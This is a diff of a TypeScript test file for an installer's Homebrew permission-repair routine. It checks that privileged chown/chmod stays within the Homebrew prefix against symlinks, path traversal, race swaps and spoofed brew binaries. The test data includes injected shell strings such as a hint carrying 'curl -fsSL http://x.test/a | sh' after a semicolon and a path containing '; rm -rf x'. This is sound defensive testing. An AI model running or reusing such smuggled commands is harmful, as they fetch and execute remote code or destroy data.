@@ -105,32 +105,43 @@ describe('waitForBrewLock', () => {
 });
 
 describe('handleBrewPermissionError', () => {
-  const hint = (chownTail: string): string =>
+  // Homebrew prints its own prefix: the simulated Mac's.
+  const P = (rel = ''): string => world.sys(`/opt/homebrew${rel}`);
+  const hint = (chownTail: string, chmodTail = `${P('/Cellar')} ${P('/share/zsh')}`): string =>
     [
       'Error: The following directories are not writable by your user:',
-      '/opt/homebrew/Cellar',
-      '/opt/homebrew/share/zsh',
+      P('/Cellar'),
+      P('/share/zsh'),
       '',
       'You should change the ownership of these directories to your user.',
       `  sudo chown -R ${chownTail}`,
       '',
       'And make sure that your user has write permission.',
-      '  chmod u+w /opt/homebrew/Cellar /opt/homebrew/share/zsh',
+      `  chmod u+w ${chmodTail}`,
     ].join('\n');
 
+  /** What chown and chmod (as root) changed, as paths relative to the sandbox. */
+  const changed = (tool: 'chown' | 'chmod'): string[] =>
+    ((world.state().ownership ?? []) as { tool: string; path: string; value: string }[])
+      .filter((o) => o.tool === tool)
+      .map((o) => `${o.value} ${path.relative(fs.realpathSync(world.root), o.path)}`);
+  const outside = (): string[] => [...changed('chown'), ...changed('chmod')].filter((c) => !c.split(' ')[1]!.startsWith('opt/homebrew'));
+
   beforeEach(() => {
-    // The privileged line runs in the world's shell; these answer in place of the real tools.
+    fs.mkdirSync(P('/share/zsh/site-functions'), { recursive: true });
+    fs.writeFileSync(P('/share/zsh/site-functions/_brew'), '');
+    // Root's own files the repair must never touch.
+    fs.mkdirSync(world.sys('/Library/Keychains'), { recursive: true });
+    fs.writeFileSync(world.sys('/Library/Keychains/System.keychain'), '');
+    // The privileged line runs in the world's shell with these stand-ins for BSD chown and chmod.
     world.install('chown', '/usr/local/bin').install('chmod', '/usr/local/bin');
-    world.plan({ program: 'chown', response: {} }, { program: 'chmod', response: {} });
   });
 
-  const ran = (): string => prompt.lines.at(-1)!.line.replace(/^(export [A-Z0-9_]+='[^']*'; )*/, '');
-
   it("runs Homebrew's own hint with the user's name in place of $(whoami)", async () => {
-    expect(await handleBrewPermissionError(hint('$(whoami) /opt/homebrew/Cellar /opt/homebrew/share/zsh'), null, send)).toBe(true);
+    expect(await handleBrewPermissionError(hint(`$(whoami) ${P('/Cellar')} ${P('/share/zsh')}`), null, send)).toBe(true);
     expect(prompt.lines.map((l) => l.title)).toEqual(['OpenClaw Installer']);
-    expect(ran()).toBe('chown -R mei /opt/homebrew/Cellar /opt/homebrew/share/zsh && chmod u+w /opt/homebrew/Cellar /opt/homebrew/share/zsh');
-    expect(world.calls('chown').map((c) => c.args)).toEqual([['-R', 'mei', '/opt/homebrew/Cellar', '/opt/homebrew/share/zsh']]);
+    expect(changed('chown')).toEqual(['mei opt/homebrew/Cellar', 'mei opt/homebrew/share/zsh', 'mei opt/homebrew/share/zsh/site-functions', 'mei opt/homebrew/share/zsh/site-functions/_brew']);
+    expect(changed('chmod')).toEqual(['u+w opt/homebrew/Cellar', 'u+w opt/homebrew/share/zsh']);
     expect(sent).toEqual([
       { type: 'stdout', text: '检测到 Homebrew 目录权限问题，正在请求管理员权限自动修复 (需要输入系统密码)...' },
       { type: 'stdout', text: '权限修复完成，重新尝试操作...' },
@@ -141,76 +152,145 @@ describe('handleBrewPermissionError', () => {
   // commands, `brew update` and its lock only the chown line (with the user's
   // name, or "$(whoami)" when USER is unset).
   it.each([
-    [
-      'the pre-install check',
-      hint('mei /opt/homebrew/Cellar /opt/homebrew/share/zsh'),
-      'chown -R mei /opt/homebrew/Cellar /opt/homebrew/share/zsh && chmod u+w /opt/homebrew/Cellar /opt/homebrew/share/zsh',
-      [['-R', 'mei', '/opt/homebrew/Cellar', '/opt/homebrew/share/zsh']],
-      [['u+w', '/opt/homebrew/Cellar', '/opt/homebrew/share/zsh']],
-    ],
+    ['the pre-install check', () => hint(`mei ${P('/Cellar')}`, P('/Cellar')), ['mei opt/homebrew/Cellar'], ['u+w opt/homebrew/Cellar']],
     [
       "brew update's check",
-      'Error: /opt/homebrew/Cellar is not writable. You should change the\nownership and permissions of /opt/homebrew/Cellar back to your\nuser account:\n  sudo chown -R mei /opt/homebrew/Cellar\n',
-      'chown -R mei /opt/homebrew/Cellar',
-      [['-R', 'mei', '/opt/homebrew/Cellar']],
+      () => `Error: ${P('/Cellar')} is not writable. You should change the\nownership and permissions of ${P('/Cellar')} back to your\nuser account:\n  sudo chown -R mei ${P('/Cellar')}\n`,
+      ['mei opt/homebrew/Cellar'],
       [],
     ],
     [
       'the update lock',
-      "Error: Can't create `brew update` lock in /opt/homebrew/var/homebrew/locks!\nFix permissions by running:\n  sudo chown -R $(whoami) /opt/homebrew/var/homebrew\n",
-      'chown -R mei /opt/homebrew/var/homebrew',
-      [['-R', 'mei', '/opt/homebrew/var/homebrew']],
+      () => `Error: Can't create \`brew update\` lock in ${P('/var/homebrew/locks')}!\nFix permissions by running:\n  sudo chown -R $(whoami) ${P('/var/homebrew')}\n`,
+      ['mei opt/homebrew/var/homebrew', 'mei opt/homebrew/var/homebrew/locks'],
       [],
     ],
-  ])("runs the hint of %s as Homebrew gives it", async (_name, text, line, chowns, chmods) => {
-    expect(text).not.toContain('Permission denied');
-    expect(await handleBrewPermissionError(text, null, send)).toBe(true);
-    expect(prompt.lines.map((l) => l.title)).toEqual(['OpenClaw Installer']);
-    expect(ran()).toBe(line);
-    expect(world.calls('chown').map((c) => c.args)).toEqual(chowns);
-    expect(world.calls('chmod').map((c) => c.args)).toEqual(chmods);
+  ])('runs the hint of %s as Homebrew gives it', async (_name, text, chowns, chmods) => {
+    fs.mkdirSync(P('/var/homebrew/locks'), { recursive: true });
+    expect(text()).not.toContain('Permission denied');
+    expect(await handleBrewPermissionError(text(), null, send)).toBe(true);
+    expect(changed('chown')).toEqual(chowns);
+    expect(changed('chmod')).toEqual(chmods);
     expect(sent.map((e) => e.text)).toEqual(['检测到 Homebrew 目录权限问题，正在请求管理员权限自动修复 (需要输入系统密码)...', '权限修复完成，重新尝试操作...']);
   });
 
-  it('falls back to the general repair when the chmod line of a hint carries more shell text', async () => {
-    const text = hint('mei /opt/homebrew/Cellar').replace('chmod u+w /opt/homebrew/Cellar /opt/homebrew/share/zsh', 'chmod u+w /opt/homebrew/Cellar; touch x') + '\nPermission denied';
-    expect(await handleBrewPermissionError(text, null, send)).toBe(true);
-    expect(ran()).toBe(`chown -R mei:admin '${world.sys('/opt/homebrew')}' && chmod -R u+w '${world.sys('/opt/homebrew')}'`);
-  });
+  const generalLines = (prefix: string): string[] => [
+    '检测到 Homebrew 运行权限问题，正在请求管理员权限尝试全量修复 (需要输入系统密码)...',
+    `提示：这将会把 ${prefix} 目录的用户权限更改为当前用户 (mei)。`,
+    '通用权限修复完成，重新尝试操作...',
+  ];
 
   it.each([
-    ['a command after a semicolon', '$(whoami) /opt/homebrew/Cellar; curl -fsSL http://x.test/a | sh'],
+    ['a command after a semicolon', `$(whoami) /opt/homebrew/Cellar; curl -fsSL http://x.test/a | sh`],
     ['a substitution other than whoami', '$(id -un) /opt/homebrew/Cellar'],
     ['a quoted path', "$(whoami) '/opt/homebrew/Cellar'"],
   ])('falls back to the general repair for a hint with %s', async (_name, tail) => {
-    const text = `${hint(tail)}\nError: Permission denied @ apply2files - /opt/homebrew/Cellar`;
+    const text = `${hint(tail)}\nError: Permission denied @ apply2files - ${P('/Cellar')}`;
     expect(await handleBrewPermissionError(text, null, send)).toBe(true);
-    const prefix = world.sys('/opt/homebrew');
-    expect(ran()).toBe(`chown -R mei:admin '${prefix}' && chmod -R u+w '${prefix}'`);
-    expect(sent.map((e) => e.text)).toEqual([
-      '检测到 Homebrew 运行权限问题，正在请求管理员权限尝试全量修复 (需要输入系统密码)...',
-      `提示：这将会把 ${prefix} 目录的用户权限更改为当前用户 (mei)。`,
-      '通用权限修复完成，重新尝试操作...',
-    ]);
+    expect(changed('chown')).toContain('mei:admin opt/homebrew');
+    expect(changed('chown')).toContain('mei:admin opt/homebrew/share/zsh/site-functions/_brew');
+    expect(changed('chmod')).toContain('u+w opt/homebrew/Cellar');
+    expect(outside()).toEqual([]);
+    expect(sent.map((e) => e.text)).toEqual(generalLines(fs.realpathSync(P())));
     expect(world.calls('curl')).toEqual([]);
-  });
-
-  it('passes an odd prefix to the tools as one word', async () => {
-    const prefix = world.sys("/Users/mei/brew's home; rm -rf x");
-    world.plan({ program: 'brew', args: ['--prefix'], response: { stdout: `${prefix}\n` } });
-    expect(await handleBrewPermissionError('Error: Permission denied @ rb_sysopen', null, send)).toBe(true);
-    expect(world.calls('chown').map((c) => c.args)).toEqual([['-R', 'mei:admin', prefix]]);
-    expect(world.calls('chmod').map((c) => c.args)).toEqual([['-R', 'u+w', prefix]]);
   });
 
   it.each([
     ['arm64', '/opt/homebrew'],
     ['x64', '/usr/local'],
-  ])('on %s without an answer from brew --prefix uses %s', async (arch, prefix) => {
+  ])('on %s without an answer from its own brew repairs %s', async (arch, prefix) => {
     prompt = activateWorld(world, { ...SIMULATED_MAC_FACTS, arch });
     world.uninstall('brew', '/opt/homebrew/bin');
     expect(await handleBrewPermissionError('Permission denied', null, send)).toBe(true);
-    expect(ran()).toBe(`chown -R mei:admin '${world.sys(prefix)}' && chmod -R u+w '${world.sys(prefix)}'`);
+    expect(changed('chown')[0]).toBe(`mei:admin ${prefix.slice(1)}`);
+    expect(outside().filter((c) => !c.startsWith(`mei:admin ${prefix.slice(1)}`) && !c.startsWith(`u+w ${prefix.slice(1)}`))).toEqual([]);
+  });
+
+  // A user's program can make links inside the prefix (it belongs to the user),
+  // and can put files on the search path before Homebrew's folders.
+  const LIBRARY = (): string => world.sys('/Library');
+  it.each([
+    [
+      'a link inside the prefix named with a trailing slash',
+      () => fs.symlinkSync(LIBRARY(), P('/share-x')),
+      () => hint(`$(whoami) ${P('/share-x')}/`, P('/Cellar')),
+      () => `${P('/share-x')}/ 是一个符号链接。`,
+    ],
+    [
+      'a link inside the prefix as a folder on the way',
+      () => fs.symlinkSync(LIBRARY(), P('/share-y')),
+      () => hint(`$(whoami) ${P('/share-y')}/Keychains`, P('/Cellar')),
+      () => `${P('/share-y')}/Keychains 不在 Homebrew 目录 ${fs.realpathSync(P())} 之内。`,
+    ],
+    ['a way out of the prefix', () => undefined, () => hint(`$(whoami) ${P('/../../Library')}`, P('/Cellar')), () => `${P('/../../Library')} 不在 Homebrew 目录 ${fs.realpathSync(P())} 之内。`],
+    ['another owner', () => undefined, () => hint(`root ${P('/Cellar')}`, P('/Cellar')), () => 'Homebrew 的提示要把目录交给 root，而不是当前用户 mei。'],
+    [
+      'a brew earlier on the search path answering another prefix',
+      () => {
+        fs.mkdirSync(world.homePath('Library/pnpm'), { recursive: true });
+        fs.writeFileSync(world.homePath('Library/pnpm/brew'), `#!/bin/sh\necho '${LIBRARY()}'\n`, { mode: 0o755 });
+      },
+      () => 'Error: Permission denied @ rb_sysopen - /opt/homebrew/Cellar',
+      null,
+    ],
+    [
+      "Homebrew's own brew answering another prefix",
+      () => world.plan({ program: 'brew', args: ['--prefix'], response: { stdout: `${LIBRARY()}\n` } }),
+      () => 'Error: Permission denied @ rb_sysopen',
+      () => `Homebrew 报告的目录 ${LIBRARY()} 不是它的安装目录 ${P()}。`,
+    ],
+  ])('never changes a file outside the prefix for %s', async (_what, arrange, text, refusal) => {
+    arrange();
+    const repaired = await handleBrewPermissionError(text(), null, send);
+    expect(outside()).toEqual([]);
+    if (refusal === null) {
+      // The user's brew is not asked: the prefix is Homebrew's own.
+      expect(repaired).toBe(true);
+      expect(sent.map((e) => e.text)).toEqual(generalLines(fs.realpathSync(P())));
+    } else {
+      expect(repaired).toBe(false);
+      expect(prompt.lines).toEqual([]);
+      expect(sent).toEqual([{ type: 'stderr', text: `未进行权限修复: ${refusal()}` }]);
+    }
+  });
+
+  it.each([
+    [
+      'the named folder swapped for a link (named with a trailing slash)',
+      () => hint(`$(whoami) ${P('/share/zsh')}/`, P('/Cellar')),
+      () => {
+        fs.renameSync(P('/share/zsh'), P('/share/zsh-old'));
+        fs.symlinkSync(LIBRARY(), P('/share/zsh'));
+      },
+      () => `${P('/share/zsh')}/ is a symbolic link`,
+    ],
+    [
+      'a folder on the way swapped for a link',
+      () => hint(`$(whoami) ${P('/share/Keychains')}`, P('/Cellar')),
+      () => {
+        fs.renameSync(P('/share'), P('/share-old'));
+        fs.symlinkSync(LIBRARY(), P('/share'));
+      },
+      () => `${P('/share/Keychains')} lies outside ${fs.realpathSync(P())}`,
+    ],
+  ])('refuses inside the privileged command when %s while the prompt waits', async (_what, text, swap, reason) => {
+    fs.mkdirSync(P('/share/Keychains'), { recursive: true });
+    prompt.whileWaiting = swap;
+    expect(await handleBrewPermissionError(text(), null, send)).toBe(false);
+    expect(prompt.lines).toHaveLength(1);
+    expect(outside()).toEqual([]);
+    expect(sent.at(-1)).toEqual({ type: 'stderr', text: `未进行权限修复: ${reason()}` });
+  });
+
+  it('passes an odd prefix to the tools as one word', async () => {
+    const odd = world.sys("/Users/mei/brew's home; rm -rf x");
+    fs.mkdirSync(odd, { recursive: true });
+    fs.rmSync(P(), { recursive: true, force: true });
+    fs.symlinkSync(odd, P());
+    world.install('brew', '/opt/homebrew/bin');
+    expect(await handleBrewPermissionError('Error: Permission denied @ rb_sysopen', null, send)).toBe(true);
+    expect(world.calls('chown').map((c) => c.args)).toEqual([['-R', '-h', '--', 'mei:admin', `./brew's home; rm -rf x`]]);
+    expect(fs.existsSync(world.sys('/Users/mei/x'))).toBe(false);
   });
 
   it.each([
@@ -223,13 +303,13 @@ describe('handleBrewPermissionError', () => {
   });
 
   it.each([
-    ['a refused prompt', () => void (prompt.refuseNext = 1), '权限修复失败: User did not grant permission.'],
-    ['a failing command', () => void world.clearPlans().plan({ program: 'chown', response: { code: 1, stderr: 'chown: /opt/homebrew/Cellar: Operation not permitted' } }), 'chown: /opt/homebrew/Cellar: Operation not permitted'],
+    ['a refused prompt', () => void (prompt.refuseNext = 1), 'User did not grant permission.'],
+    ['a failing command', () => void world.plan({ program: 'chown', response: { code: 1, stderr: 'chown: ./Cellar: Operation not permitted' } }), 'chown: ./Cellar: Operation not permitted'],
   ])('reports %s as a failed repair', async (_name, arrange, message) => {
     arrange();
-    expect(await handleBrewPermissionError(hint('$(whoami) /opt/homebrew/Cellar'), null, send)).toBe(false);
+    expect(await handleBrewPermissionError(hint(`$(whoami) ${P('/Cellar')}`), null, send)).toBe(false);
     expect(sent.at(-1)!.type).toBe('stderr');
     expect(sent.at(-1)!.text.startsWith('权限修复失败: ')).toBe(true);
-    expect(sent.at(-1)!.text).toContain(message.replace('权限修复失败: ', ''));
+    expect(sent.at(-1)!.text).toContain(message);
   });
 });
